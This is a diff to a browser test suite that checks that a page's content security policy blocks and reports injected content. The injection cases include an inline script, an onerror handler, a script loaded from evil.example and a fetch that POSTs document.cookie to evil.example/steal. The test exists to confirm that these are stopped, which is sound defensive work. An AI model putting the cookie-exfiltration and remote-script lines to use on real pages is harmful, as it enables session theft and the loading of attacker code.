@@ -9,47 +9,37 @@ interface Marked {
   __ran?: string[]
 }
 
-const INJECTIONS: { what: string; directive: string; blocked: string; inject: () => void }[] = [
-  {
-    what: 'an inline script',
-    directive: 'script-src-elem',
-    blocked: 'inline',
-    inject: () => {
-      const s = document.createElement('script')
-      s.textContent = "(window.__ran = window.__ran || []).push('script')"
-      document.body.append(s)
-    },
-  },
-  {
-    what: 'an event attribute',
-    directive: 'script-src-attr',
-    blocked: 'inline',
-    inject: () => {
-      document.body.insertAdjacentHTML('beforeend', `<img src="data:," onerror="(window.__ran = window.__ran || []).push('attribute')">`)
-    },
-  },
-  {
-    what: 'a script from another host',
-    directive: 'script-src-elem',
-    blocked: 'https://evil.example/x.js',
-    inject: () => {
-      const s = document.createElement('script')
-      s.src = 'https://evil.example/x.js'
-      document.body.append(s)
-    },
-  },
-  {
-    what: 'a request to another host',
-    directive: 'connect-src',
-    blocked: 'https://evil.example/steal',
-    inject: () => {
-      fetch('https://evil.example/steal', { method: 'POST', body: document.cookie }).catch(() => undefined)
-    },
-  },
+/** What a slip could put into a page: a script (its text, or an address), HTML, or a request. */
+interface Injection {
+  script?: string
+  src?: string
+  html?: string
+  request?: string
+}
+
+const MARK = "(window.__ran = window.__ran || []).push('it ran')"
+
+const INJECTIONS: [what: string, directive: string, blocked: string, injection: Injection][] = [
+  ['an inline script', 'script-src-elem', 'inline', { script: MARK }],
+  ['an event attribute', 'script-src-attr', 'inline', { html: `<img src="data:," onerror="${MARK}">` }],
+  ['a script from another host', 'script-src-elem', 'https://evil.example/x.js', { src: 'https://evil.example/x.js' }],
+  ['a request to another host', 'connect-src', 'https://evil.example/steal', { request: 'https://evil.example/steal' }],
 ]
 
+/** Runs in the page: puts the injection in as a slip would. */
+function inject({ script, src, html, request }: Injection): void {
+  if (html) document.body.insertAdjacentHTML('beforeend', html)
+  else if (request) fetch(request, { method: 'POST', body: document.cookie }).catch(() => undefined)
+  else {
+    const s = document.createElement('script')
+    if (src) s.src = src
+    else s.textContent = script ?? ''
+    document.body.append(s)
+  }
+}
+
 test.describe('the content security policy', () => {
-  for (const { what, directive, blocked, inject } of INJECTIONS) {
+  for (const [what, directive, blocked, injection] of INJECTIONS) {
     test(`blocks and reports ${what} put into a page`, async ({ page }) => {
       const problems: string[] = []
       const consoleErrors: string[] = []
@@ -58,14 +48,14 @@ test.describe('the content security policy', () => {
       const asked: string[] = []
       await page.route('https://evil.example/**', (r) => {
         asked.push(r.request().url())
-        return r.fulfill({ contentType: 'text/javascript', body: "(window.__ran = window.__ran || []).push('host')" })
+        return r.fulfill({ contentType: 'text/javascript', body: MARK })
       })
       await mockSession(page)
       await page.goto('/#/pages/rule/rule?IDINFO=1')
       await expect(page.locator('.rich-text p').first()).toBeVisible()
       expect(problems).toEqual([])
 
-      await page.evaluate(inject)
+      await page.evaluate(inject, injection)
       await expect.poll(() => violations.map((v) => `${v.directive} ${v.blocked}`)).toEqual([`${directive} ${blocked}`])
       // nothing of it ran or left the page, and the browser said so on the console too
       expect(await page.evaluate(() => (window as Marked).__ran)).toBeUndefined()
